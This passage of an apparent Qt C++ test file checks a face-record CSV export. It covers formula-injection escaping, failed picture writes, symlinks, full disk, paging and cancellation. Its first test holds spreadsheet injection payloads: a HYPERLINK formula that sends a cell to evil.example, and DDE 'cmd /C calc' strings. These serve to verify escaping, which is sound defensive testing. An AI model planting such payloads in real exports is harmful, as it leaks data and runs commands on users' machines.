    // With the member fields below, each of the leading characters =, +, - and @ is covered once.
    // This one also holds quotes and a comma, so the cell needs both the apostrophe and quoting.
    const QString source = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")");
    CDeviceBean camera;
    camera.strName = source.toStdString();
    QCOMPARE(CServiceManager::GetInstance()->GroupSetCamera(kFaceChn1, camera), 0);
    const QString member = QStringLiteral("+cmd|' /C calc'!A0");
    if (kind == Black) {
        CFaceInfo info;
        info.lId = 1;
        info.strName = member.toStdString();
        info.strIdNo = "-2+3+cmd|' /C calc'!A0";
        info.strCity = "@SUM(1+1)*cmd|' /C calc'!A0";
        QCOMPARE(CServiceManager::GetInstance()->FaceEditInfo(1, info), 0);
    }
    Inject(Kind(kind), 1);
    MakeTab(Kind(kind));
    Export(m_chosen);
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(rows.size(), 2);
    QCOMPARE(rows[1].size(), rows[0].size());
    // A time begins with a digit and gets no apostrophe.
    QCOMPARE(rows[1].at(0), TimeText(kNow));
    // ReadCsv() has already removed the quoting, so what is left is the apostrophe in front of the
    // unchanged text.
    QCOMPARE(rows[1].at(1), "'" + source);
    if (kind == Black) {
        QCOMPARE(rows[1].at(2), "'" + member);
        // Columns 5 and 8 of the blacklist header are the ID number and the city.
        QCOMPARE(rows[1].at(5), QStringLiteral("'-2+3+cmd|' /C calc'!A0"));
        QCOMPARE(rows[1].at(8), QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0"));
    }
    // The picture cells are the paths of the files.
    for (int column = rows[0].size() - (kind == Black ? 3 : 2); column < rows[0].size(); ++column)
        QVERIFY(rows[1].at(column).startsWith(ImageFolder()));
}

void TstFaceExports::picturesNotWritten_data()
{
    QTest::addColumn<int>("kind");
    QTest::addColumn<QString>("blocker");
    for (int kind : {int(Passing), int(Black), int(White)}) {
        const char* k = kind == Passing ? "pass-through" : kind == Black ? "blacklist" : "whitelist";
        QTest::addRow("%s: a file named Image", k) << kind << "file";
        QTest::addRow("%s: no room for a picture", k) << kind << "full disk";
        QTest::addRow("%s: Image a symlink to another folder", k) << kind << "symlink";
        QTest::addRow("%s: Image a dangling symlink", k) << kind << "dangling symlink";
    }
}

// Records whose pictures cannot be written end the export with the batch result; the
// CSV is kept with their cells empty and no picture is left behind.
void TstFaceExports::picturesNotWritten()
{
    QFETCH(int, kind);
    QFETCH(QString, blocker);
    const bool fullDisk = blocker == QLatin1String("full disk");
    // The target of the symlinks. It has to stay empty, which shows that the export did not write
    // through them.
    QTemporaryDir elsewhere;
    QVERIFY(elsewhere.isValid());
    Inject(Kind(kind), 2);
    MakeTab(Kind(kind));
    const std::list<CFaceAlarmLogInfo> records = Fetch();
    QCOMPARE(records.size(), size_t(2));
    int smallest = INT_MAX;
    for (const CFaceAlarmLogInfo& r : records) {
        for (const QByteArray& bytes : {r.baBigPic, r.baFacePic, r.stFaceInfo.baPic})
            if (!bytes.isNull())
                smallest = qMin(smallest, bytes.size());
    }
    if (fullDisk) {
        // Room for the CSV file but for none of the pictures.
        QVERIFY(smallest > 1200);
        FullDisk full(smallest - 1);
        Export(m_chosen);
    } else if (blocker == QLatin1String("file")) {
        // Opened and closed at once: an empty file is enough to take the name, so no folder can be
        // made there.
        QFile image(m_dir->filePath(QStringLiteral("Image")));
        QVERIFY(image.open(QIODevice::WriteOnly));
        image.close();
        Export(m_chosen);
    } else {
        // The dot resolves to the other folder itself, giving a working link; "missing" names
        // nothing that exists, giving a dangling one. In both cases a write through the link would
        // appear in that folder.
        const QString target = elsewhere.filePath(blocker == QLatin1String("symlink") ? "." : "missing");
        QVERIFY(QFile::link(target, m_dir->filePath(QStringLiteral("Image"))));
        Export(m_chosen);
    }
    // Nothing written through a symlink.
    QCOMPARE(QDir(elsewhere.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::System), QStringList());
    m_notices->Settle(1);
    // Failures are counted by record, not by picture: the blacklist fails to write six pictures
    // here and still reports 2.
    QCOMPARE(m_notices->texts, QStringList{"Result: 0 succeeded, 2 failed."});
    QCOMPARE(m_notices->types, QList<int>{0});
    // The batch result takes the place of the closing message; Export() had emptied the label.
    QVERIFY(MessageText().isEmpty());
    const QList<QStringList> rows = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(rows.size(), 3);
    // The picture columns are the last ones, three for the blacklist and two for the others, so
    // they are counted back from the end of the row.
    const int pictures = kind == Black ? 3 : 2;
    for (int row = 1; row < 3; ++row) {
        QCOMPARE(rows[row].size(), rows[0].size());
        for (int column = rows[0].size() - pictures; column < rows[0].size(); ++column)
            QCOMPARE(rows[row].at(column), QString());
    }
    // A symlink to a folder is no file.
    const QStringList left = fullDisk || blocker == QLatin1String("symlink") ? QStringList{"records.csv"}
                                                                           : QStringList{"Image", "records.csv"};
    QCOMPARE(FilesBelow(m_dir->path()), left);
    // Matches both kinds of link. The link itself must still be there, neither removed nor
    // replaced by a real folder.
    if (blocker.endsWith(QLatin1String("symlink")))
        QVERIFY(QFileInfo(m_dir->filePath(QStringLiteral("Image"))).isSymLink());
}

void TstFaceExports::unopenableCsv()
{
    Inject(Black, 2);
    MakeTab(Black);
    // The parent folder does not exist, and the export must not create it, so the file cannot be
    // opened.
    const QString path = m_dir->filePath(QStringLiteral("missing/records.csv"));
    SimControl::ClearLog();
    Export(path);
    m_notices->Settle(1);
    QCOMPARE(m_notices->texts, QStringList{"Failed to open file."});
    QCOMPARE(m_notices->types, QList<int>{0});
    QVERIFY(MessageText().isEmpty());
    // Exactly one line of this level is expected, and it names the full path.
    QCOMPARE(SimControl::LogLines().filter(QStringLiteral("L4 ")),
        QStringList{QStringLiteral("L4 Open file [%1] failed").arg(path)});
    QCOMPARE(FilesBelow(m_dir->path()), QStringList());
    QVERIFY(!QFileInfo::exists(m_dir->filePath(QStringLiteral("missing"))));
}

void TstFaceExports::failedPosition()
{
    Inject(Passing, 3);
    MakeTab(Passing);
    // Only position 1, the second of the three records, fails; the export has to carry on with
    // position 2.
    SimControl::FailItems("FaceAlarmGetElement", {1}, 5023);
    Export(m_chosen);
    m_notices->Settle(1);
    QCOMPARE(m_notices->texts, QStringList{"Result: 2 succeeded, 1 failed."});
    QCOMPARE(m_notices->types, QList<int>{0});
    QVERIFY(MessageText().isEmpty());
    // The header and two rows. A record that cannot be fetched leaves no row at all, whereas one
    // whose pictures fail keeps its row with empty cells.
    QCOMPARE(ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen))).size(), 3);
}

void TstFaceExports::writeFailureKeepsOldFile()
{
    // A long source name: the CSV outgrows the room before its end.
    CDeviceBean camera;
    // Thirty rows with a source of 200 characters need more than 6000 bytes, well over the 3000
    // allowed below.
    camera.strName = std::string(200, 'g');
    QCOMPARE(CServiceManager::GetInstance()->GroupSetCamera(kFaceChn1, camera), 0);
    Inject(White, 30);
    MakeTab(White);
    const QByteArray old("an older export\n");
    {
        QFile file(m_chosen);
        QVERIFY(file.open(QIODevice::WriteOnly));
        QVERIFY(file.write(old) == old.size());
    }
    {
        FullDisk full(3000);
        Export(m_chosen);
    }
    m_notices->Settle(1);
    QCOMPARE(m_notices->texts, QStringList{TxtErrCode::GetInstance()->GetErrorText(6)});
    QVERIFY(MessageText().isEmpty());
    // The old content survives, so the new CSV cannot have been written straight over it; it may
    // replace the file only once it is complete.
    QCOMPARE(ReadFile(m_chosen), old);
    // No temporary file left beside it, no picture of the failed export, nor its folder.
    QCOMPARE(FilesBelow(m_dir->path()), QStringList{"records.csv"});
    // FilesBelow() lists no empty folders, so the picture folder needs a check of its own.
    QVERIFY(!QFileInfo::exists(ImageFolder()));
}

void TstFaceExports::pagingAfterExport_data()
{
    QTest::addColumn<int>("kind");
    QTest::newRow("pass-through") << int(Passing);
    QTest::newRow("blacklist") << int(Black);
    QTest::newRow("whitelist") << int(White);
}

void TstFaceExports::pagingAfterExport()
{
    QFETCH(int, kind);
    // Twenty here and one from the other source below make 21. A page holds 16, so page 2 has the
    // remaining 5.
    QList<long long> ids = Inject(Kind(kind), 20);
    // One record of another source, the only one the export's filter finds.
    CDeviceBean camera;
    camera.strName = "Side Door";
    QCOMPARE(CServiceManager::GetInstance()->GroupSetCamera(MakeChnId(11, 2), camera), 0);
    ids << (kind == Passing ? SimControl::InjectFaceCapture(MakeChnId(11, 2))
                            : SimControl::InjectFaceAlarm(MakeChnId(11, 2), kind == Black ? FACE_LIB_BLACK : FACE_LIB_WHITE));
    // An injection that was refused would show as -1.
    QVERIFY(!ids.contains(-1));
    MakeTab(Kind(kind));
    // This Search, still without a source filter, is the one that paging has to stay with.
    QVERIFY(QMetaObject::invokeMethod(m_tab.get(), "on_queryBtn_clicked"));
    if (kind != Passing)
        m_tab->findChild<QCheckBox*>(QStringLiteral("oAlarmSrcChk"))->setChecked(true);
    // Changed after the Search and not searched for, so the form and the list on screen now
    // differ; the export follows the form.
    m_tab->findChild<QLineEdit*>(QStringLiteral("oAlarmSrcEdit"))->setText(QStringLiteral("Side Door"));
    Export(m_chosen);
    QCOMPARE(ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen))).size(), 2);
    // The page buttons carry their style names; the form still knows them.
    QPushButton* next = kind == Passing ? static_cast<FaceRecordPassing*>(m_tab.get())->Form()->nextBtn
        : kind == Black                 ? static_cast<FaceRecordBlack*>(m_tab.get())->Form()->nextBtn
                                        : static_cast<FaceRecordWhite*>(m_tab.get())->Form()->nextBtn;
    QVERIFY(next->isEnabled());
    // The next page must come from the earlier Search. Had the export's condition taken its place,
    // the total would be 1 and there would be no second page.
    next->click();
    // Page 2 of the last Search: the last five of its twenty-one.
    QList<long long> shown;
    if (kind == Passing) {
        auto* tab = static_cast<FaceRecordPassing*>(m_tab.get());
        QCOMPARE(tab->Total(), 21);
        QCOMPARE(tab->CurrentPage(), 2);
        for (const CFaceAlarmLogInfo& r : tab->Records())
            shown << r.lId;
    } else {
        // The two alarm tabs expose their lists as pointers and are read by one loop below; the
        // pass-through tab holds its records by value and is read in its own branch.
        const std::list<CFaceAlarmLogInfo*>* records = nullptr;
        if (kind == Black) {
            auto* tab = static_cast<FaceRecordBlack*>(m_tab.get());
            QCOMPARE(tab->Total(), 21);
            QCOMPARE(tab->ShownPage(), 2);
            records = &tab->Records();
        } else {
            auto* tab = static_cast<FaceRecordWhite*>(m_tab.get());
            QCOMPARE(tab->Total(), 21);
            QCOMPARE(tab->ShownPage(), 2);
            records = &tab->Records();
        }
        for (const CFaceAlarmLogInfo* r : *records)
            shown << r->lId;
    }
    QCOMPARE(shown.size(), 5);
    for (long long id : shown)
        QVERIFY(ids.contains(id));
}

void TstFaceExports::refusedCountAndCancel_data()
{
    pagingAfterExport_data();
}

void TstFaceExports::refusedCountAndCancel()
{
    QFETCH(int, kind);
    Inject(Kind(kind), 2);
    MakeTab(Kind(kind));
    // Refuses one count call only, so the second part of the test is not affected.
    SimControl::ForceResult("FaceAlarmQueryElement", 5023, 1);
    // Export() is not used here: it would queue an answer for a closing message that neither
    // attempt shows.
    QVERIFY(QMetaObject::invokeMethod(m_tab.get(), "on_exportBtn_clicked"));
    // The count is taken inside the slot, so after a refusal no task may have been started and
    // there is nothing to wait for.
    QVERIFY(!m_tab->IsTaskRunning());
    m_notices->Settle(1);
    QCOMPARE(m_notices->texts, QStringList{TxtErrCode::GetInstance()->GetErrorText(5023)});
    QCOMPARE(m_notices->types, QList<int>{0});
    QCOMPARE(FilesBelow(m_dir->path()), QStringList());
    // Cancelled: no count, nothing written.
    m_chosen.clear();
    SimControl::ClearCalls();
    QVERIFY(QMetaObject::invokeMethod(m_tab.get(), "on_exportBtn_clicked"));
    QVERIFY(!m_tab->IsTaskRunning());
    // The path is asked for before the records are counted, so a cancelled dialog costs no query.
    QCOMPARE(SimControl::CallsOf("FaceAlarmQueryElement").size(), size_t(0));
    QCOMPARE(FilesBelow(m_dir->path()), QStringList());
}

HALVERN_TEST_MAIN(TstFaceExports)
#include "tst_face_exports.moc"
} // namespace tst_face_exports
